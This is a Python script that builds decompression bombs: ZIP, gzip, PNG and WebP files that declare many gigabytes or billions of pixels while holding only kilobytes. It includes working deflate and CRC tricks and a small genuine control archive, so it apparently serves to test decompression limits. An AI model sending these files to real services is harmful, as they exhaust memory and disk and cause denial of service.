#!/usr/bin/env python3
"""Writes a file that states far more than it holds, in a second or two.

  make_bomb.py KIND OUT [GIB]

KIND is one of:
  zip-sized       a ZIP of GIB (default 6) entries of 1 GiB of zeros each,
                  deflated, sizes and CRC-32 in the local headers
  zip-described   the same written as a stream: sizes in signed data
                  descriptors after the data, as `zip -` writes them
  zip-small       one entry of 32 MiB of zeros: small, packed tight, real
  gzip            GIB GiB of zeros, one member
  png             100000 x 100000 pixels, one bit each, all zero (1.2 MB)
  webp            16383 x 16383 lossless, every pixel one colour (38 bytes)

Deflate data of zeros is one compressed MiB repeated: after a full flush
the compressor starts afresh, so each MiB packs to the same bytes, and the
CRC-32 of the whole is combined from the MiB's rather than computed over
gigabytes.
"""
import struct
import sys
import zlib

MIB = 1 << 20
GIB = 1 << 30


def _gf2_times(matrix, vector):
    total = 0
    i = 0
    while vector:
        if vector & 1:
            total ^= matrix[i]
        vector >>= 1
        i += 1
    return total


def _gf2_square(matrix):
    return [_gf2_times(matrix, row) for row in matrix]


def crc32_combine(crc1, crc2, len2):
    """zlib's crc32_combine: the CRC-32 of A + B from those of A and B."""
    if len2 <= 0:
        return crc1
    odd = [0xEDB88320] + [1 << n for n in range(31)]
    even = _gf2_square(odd)
    odd = _gf2_square(even)
    while True:
        even = _gf2_square(odd)
        if len2 & 1:
            crc1 = _gf2_times(even, crc1)
        len2 >>= 1
        if not len2:
            break
        odd = _gf2_square(even)
        if len2 & 1:
            crc1 = _gf2_times(odd, crc1)
        len2 >>= 1
        if not len2:
            break
    return crc1 ^ crc2


def zeros_block(chunk=MIB):
    """Raw deflate data of `chunk` zero bytes that ends on a full flush:
    repeated, it packs any multiple of them."""
    packer = zlib.compressobj(9, zlib.DEFLATED, -15)
    block = packer.compress(bytes(chunk)) + packer.flush(zlib.Z_FULL_FLUSH)
    again = packer.compress(bytes(chunk)) + packer.flush(zlib.Z_FULL_FLUSH)
    assert block == again, "a full flush did not start the compressor afresh"
    return block


def _crc_of_zeros(count, chunk):
    """The CRC-32 of count * chunk zero bytes, by doubling."""
    crc, length, power, power_length = 0, 0, zlib.crc32(bytes(chunk)), chunk
    n = count
    while n:
        if n & 1:
            crc = crc32_combine(crc, power, power_length) if length else power
            length += power_length
        power = crc32_combine(power, power, power_length)
        power_length *= 2
        n >>= 1
    return crc


def zip_archive(entries, described):
    """entries: (name, method, data, crc, size). Returns the archive."""
    out, central = b"", b""
    for name, method, data, crc, size in entries:
        offset = len(out)
        flags = 0x0008 if described else 0
        stated = (0, 0, 0) if described else (crc, len(data), size)
        out += struct.pack("<IHHHHHIIIHH", 0x04034B50, 20, flags, method, 0, 0x21,
                           *stated, len(name), 0) + name + data
        if described:
            out += struct.pack("<IIII", 0x08074B50, crc, len(data), size)
        central += struct.pack("<IHHHHHHIIIHHHHHII", 0x02014B50, 20, 20, flags, method, 0,
                               0x21, crc, len(data), size, len(name), 0, 0, 0, 0, 0,
                               offset) + name
    end = struct.pack("<IHHHHIIH", 0x06054B50, 0, 0, len(entries), len(entries),
                      len(central), len(out), 0)
    return out + central + end


def zip_bomb(gib, described):
    per_gib = zeros_block() * 1024 + b"\x03\x00"  # an empty final block
    crc = _crc_of_zeros(1024, MIB)
    entries = [(b"zeros%d.bin" % i, 8, per_gib, crc, GIB) for i in range(gib)]
    return zip_archive(entries, described)


def zip_small():
    packer = zlib.compressobj(9, zlib.DEFLATED, -15)
    size = 32 * MIB
    data = packer.compress(bytes(size)) + packer.flush()
    return zip_archive([(b"empty.img", 8, data, zlib.crc32(bytes(size)), size)], False)


def gzip_bomb(gib):
    body = zeros_block() * (1024 * gib) + b"\x03\x00"
    crc = _crc_of_zeros(1024 * gib, MIB)
    header = b"\x1f\x8b\x08\x00" + struct.pack("<I", 0) + b"\x00\x03"
    return header + body + struct.pack("<II", crc, (gib * GIB) & 0xFFFFFFFF)


def png_chunk(kind, data):
    return struct.pack(">I", len(data)) + kind + data + struct.pack(
        ">I", zlib.crc32(kind + data) & 0xFFFFFFFF)


def png_bomb():
    side = 100000
    row = 1 + side // 8  # a filter byte, then one bit a pixel
    rows_a_block = 80
    block = zeros_block(row * rows_a_block)
    raw_length = row * side
    # zlib's wrapping: its header, and the Adler-32 of zeros: 1, and the
    # length modulo 65521.
    stream = b"\x78\xda" + block * (side // rows_a_block) + b"\x03\x00" + struct.pack(
        ">I", ((raw_length % 65521) << 16) | 1)
    # IDAT chunks small enough for the classic rules' walk.
    idat = b"".join(png_chunk(b"IDAT", stream[i:i + 65536])
                    for i in range(0, len(stream), 65536))
    ihdr = png_chunk(b"IHDR", struct.pack(">IIBBBBB", side, side, 1, 0, 0, 0, 0))
    return b"\x89PNG\r\n\x1a\n" + ihdr + idat + png_chunk(b"IEND", b"")


class Bits:
    """Bits written least significant first, as VP8L reads them."""

    def __init__(self):
        self.value, self.count = 0, 0

    def put(self, value, width):
        self.value |= value << self.count
        self.count += width

    def bytes(self):
        return self.value.to_bytes((self.count + 7) // 8, "little")


def webp_bomb():
    side = 16383
    bits = Bits()
    bits.put(side - 1, 14)
    bits.put(side - 1, 14)
    bits.put(0, 1)  # no alpha
    bits.put(0, 3)  # version
    bits.put(0, 1)  # no transform
    bits.put(0, 1)  # no colour cache
    bits.put(0, 1)  # no meta prefix codes
    # Five prefix codes of one symbol each: a pixel costs no bits at all.
    for symbol in (0x80, 0x40, 0x20, 0xFF, 0):
        bits.put(1, 1)  # simple code
        bits.put(0, 1)  # one symbol
        bits.put(1, 1)  # of eight bits
        bits.put(symbol, 8)
    payload = b"\x2f" + bits.bytes()
    if len(payload) % 2:
        payload += b"\0"
    chunk = b"VP8L" + struct.pack("<I", len(payload)) + payload
    return b"RIFF" + struct.pack("<I", 4 + len(chunk)) + b"WEBP" + chunk


def main():
    kind, out = sys.argv[1], sys.argv[2]
    gib = int(sys.argv[3]) if len(sys.argv) > 3 else 6
    makers = {
        "zip-sized": lambda: zip_bomb(gib, False),
        "zip-described": lambda: zip_bomb(gib, True),
        "zip-small": zip_small,
        "gzip": lambda: gzip_bomb(gib),
        "png": png_bomb,
        "webp": webp_bomb,
    }
    with open(out, "wb") as f:
        f.write(makers[kind]())


if __name__ == "__main__":
    main()
